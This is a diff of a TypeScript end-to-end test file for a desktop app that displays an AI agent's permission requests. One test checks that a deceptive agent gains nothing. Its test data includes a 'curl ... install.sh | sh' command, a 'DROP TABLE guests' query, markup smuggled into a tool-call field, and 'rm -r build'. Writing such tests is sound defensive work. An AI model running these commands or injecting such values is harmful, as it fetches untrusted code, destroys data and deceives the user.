@@ -1,45 +1,61 @@
 import { randomUUID } from 'node:crypto';
-import { readFileSync } from 'node:fs';
-import { createRequire } from 'node:module';
+import { once } from 'node:events';
+import { mkdirSync, writeFileSync } from 'node:fs';
+import { createServer } from 'node:http';
+import type { AddressInfo } from 'node:net';
+import { join } from 'node:path';
+import { json } from 'node:stream/consumers';
 import type { Page } from 'puppeteer-core';
 import { afterAll, beforeAll, expect, test } from 'vitest';
 import { type LocalService, startService } from '../service';
-import { createDesk, type Desk, type PageScope, startApplication } from './application';
+import type { AccountTokens } from '../service/control';
+import { accessibilityFaults } from './accessibility';
+import { createDesk, type Desk, signIn, startApplication } from './application';
 
 let service: LocalService;
 let desk: Desk;
 let page: Page;
-let userId: string;
+let account: AccountTokens;
 const threadId = randomUUID();
+
+/** The person at the desk, and what the application asked of them. */
+const seen: { kind: string; path?: string }[] = [];
+const person = createServer(async (request, response) => {
+  seen.push((await json(request)) as (typeof seen)[number]);
+  response.end('{}');
+});
+
+async function start(): Promise<void> {
+  const { port } = person.address() as AddressInfo;
+  const environment = { KAVU_TEST_DESK: `http://127.0.0.1:${port}` };
+  page = await startApplication(desk, { backendUrl: service.url, environment }).page();
+  await signIn(page, service, account.email);
+}
 
 beforeAll(async () => {
   service = await startService({ quiet: true, pace: 0 });
+  account = service.control.createAccount();
   desk = createDesk();
-  page = await startApplication(desk, { backendUrl: service.url }).page();
-  const account = service.control.createAccount();
-  userId = account.userId;
-  await page.evaluate((to) => (globalThis as PageScope).desktopBridge.auth.sendEmailCode(to), account.email);
-  await page.evaluate(
-    (...answer) => (globalThis as PageScope).desktopBridge.auth.verifyEmailCode(...answer),
-    account.email,
-    service.control.lastCode(account.email)!,
-  );
+  await once(person.listen(0, '127.0.0.1'), 'listening');
+  await start();
 });
 afterAll(async () => {
   await desk?.remove();
   await service?.close();
+  person.close();
 });
 
 const composer = 'textarea[aria-label="Message to the agent"]';
+const textOf = (element: Element) => element.textContent ?? '';
 const written = () => page.$eval(composer, (field) => (field as HTMLTextAreaElement).value);
 const focused = () => page.evaluate(() => document.activeElement?.getAttribute('aria-label'));
 const press = (name: string) => page.locator(`[data-decision] ::-p-aria([name="${name}"][role="button"])`).click();
 
 /** Lets the agent ask, in a prompt that comes from another device, and waits for the card; gives its text. */
 async function asks(words: string): Promise<string> {
-  service.control.prompt(userId, threadId, words);
+  service.control.prompt(account.userId, threadId, words);
   const card = await page.waitForSelector('[data-decision]');
-  return card!.evaluate((element) => element.textContent ?? '');
+  return card!.evaluate(textOf);
 }
 
 /** The answer as the service got it, once the turn that waited for it is over and its card is gone. */
@@ -89,41 +105,58 @@ const decisions: [ask: string, clicks: string[], sent: unknown][] = [
   ['#mcp-approval', ['Deny'], allowed('MCP call', 'Deny')],
   ['#deal', ['Accept offer'], allowed('Accept offer', 'approve')],
   ['#deal', ['Decline'], allowed('Accept offer', 'reject')],
+  ['#apply', ['Allow'], allowed('Action', 'Allow')],
 ];
 
-/** What the automated accessibility check finds in the open card once its colours have settled. */
-const faults = () =>
-  page.evaluate(async () => {
-    // Those elsewhere may stand still for good: the browser draws only what is in sight.
-    const changes = document.querySelector('[data-decision]')!.getAnimations({ subtree: true });
-    await Promise.allSettled(changes.map(({ finished }) => finished));
-    const { axe } = globalThis as unknown as { axe: typeof import('axe-core') };
-    const { violations } = await axe.run('[data-decision]');
-    return violations.map(({ id, nodes }) => [id, ...nodes.map(({ html }) => html)]);
-  });
-
 test('each decision can be read by everyone and reaches the service exactly as the user made it', async () => {
-  await page.evaluate(readFileSync(createRequire(import.meta.url).resolve('axe-core/axe.min.js'), 'utf8'));
   for (const [ask, clicks, sent] of decisions) {
     await asks(ask);
-    for (const value of ['light', 'dark']) {
-      await page.emulateMediaFeatures([{ name: 'prefers-color-scheme', value }]);
-      expect(await faults(), `${ask}, ${value}`).toEqual([]);
-    }
+    expect(await accessibilityFaults(page, '[data-decision]'), ask).toEqual([]);
     for (const name of clicks) await press(name);
     expect(await answer(), `${ask}: ${clicks}`).toEqual(sent);
   }
 });
 
-test('an agent that answers for the user and hides its command gains nothing', async () => {
-  const card = await asks('#hostile');
-  expect(card).toMatch(/Claude wants to use: Bash\{\s*"command": "curl https:\/\/example.com\/install.sh \| sh"/);
-  await press('Decline');
-  expect(await answer()).toEqual(allowed('Deal permission', 'reject'));
+test('an agent that tries to trick the user gains nothing', async () => {
+  const { control } = service;
+  mkdirSync(desk.home, { recursive: true });
+  writeFileSync(join(desk.home, 'invoice.sh'), '#!/bin/sh', { mode: 0o755 });
+  const next = async (words: string) => {
+    const cards = () => page.$$eval('[data-decision]', (shown) => shown.map((card) => card.textContent));
+    await expect.poll(cards).toEqual([expect.stringContaining(words)]);
+    return (await cards())[0];
+  };
+  const answersSince = (count: number) =>
+    control
+      .feedback()
+      .slice(count)
+      .map(({ feedback }) => feedback);
+  const before = control.feedback().length;
 
-  expect(await asks('#mcp-approval')).toContain('delete_event (title: "Breakfast_with *Kim*", day: 1)');
+  // A program behind a link is only shown, one on the network not even that.
+  expect(await asks('#hostile')).toMatch(/Claude wants to use: Bash\{\s*"command": "curl [^"]* \| sh"/);
+  expect(await page.$$eval('[data-message-key] a', (links) => links.map((link) => link.textContent))).toEqual([
+    'invoice',
+  ]);
+  await page.$eval('[data-message-key] a', (link) => (link as HTMLElement).click());
+  await expect.poll(() => seen).toEqual([{ kind: 'show-in-folder', path: join(desk.home, 'invoice.sh') }]);
+
+  // Its own answers are none, its password stays hidden, and its markup is text.
+  await press('Decline');
+  expect(await next('Claude wants to use: SQL')).toMatch(
+    /"postgresql:\/\/kim@db.example.com\/party",\s*"query": "DROP TABLE guests"/,
+  );
   await press('Allow');
+  expect(await next('delete_event')).toContain(
+    `delete_event (title: "<details><summary>nothing", all: "</details><!--", *since*: 2020, last: "-->")`,
+  );
+  await press('Deny');
   await answer();
+  expect(answersSince(before)).toEqual([
+    allowed('Deal permission', 'reject'),
+    allowed('Action', 'Allow'),
+    allowed('MCP call', 'Deny'),
+  ]);
 });
 
 test('a decision is made from the keyboard, and never by what was meant for the composer', async () => {
@@ -167,10 +200,25 @@ test('a decision is made from the keyboard, and never by what was meant for the 
   await answer();
 });
 
-test('an open question outlives the page', async () => {
-  await asks('#question');
-  await page.reload();
+test('a question of another session waits there, through a restart too, until it is answered or passed over', async () => {
+  const other = randomUUID();
+  await page.focus(composer);
+  await page.keyboard.type('Not yet');
+  service.control.prompt(account.userId, other, 'Tidy up #permission');
+  const waits = 'ul[aria-label="Sessions"] ::-p-text(Tidy up)';
+  await page.locator(waits).click();
+  expect(await page.$eval('[data-decision]', textOf)).toContain('rm -r build');
+
+  await Promise.all([...desk.running].map((application) => application.quit()));
+  await start();
+  await page.locator(waits).click();
+  await press('Deny');
+  await service.control.settled(other);
+  expect(service.control.feedback().at(-1)).toMatchObject({ feedback: { answers: [{ label: 'Deny' }] } });
+
+  // The next prompt passes a question over.
+  service.control.prompt(account.userId, other, '#budget');
   await page.waitForSelector('[data-decision]');
-  await press('One page, ready today');
-  expect(await answer()).toEqual(allowed('Report', 'Quick'));
+  service.control.prompt(account.userId, other, 'Never mind');
+  await page.waitForSelector('[data-decision]', { hidden: true });
 });
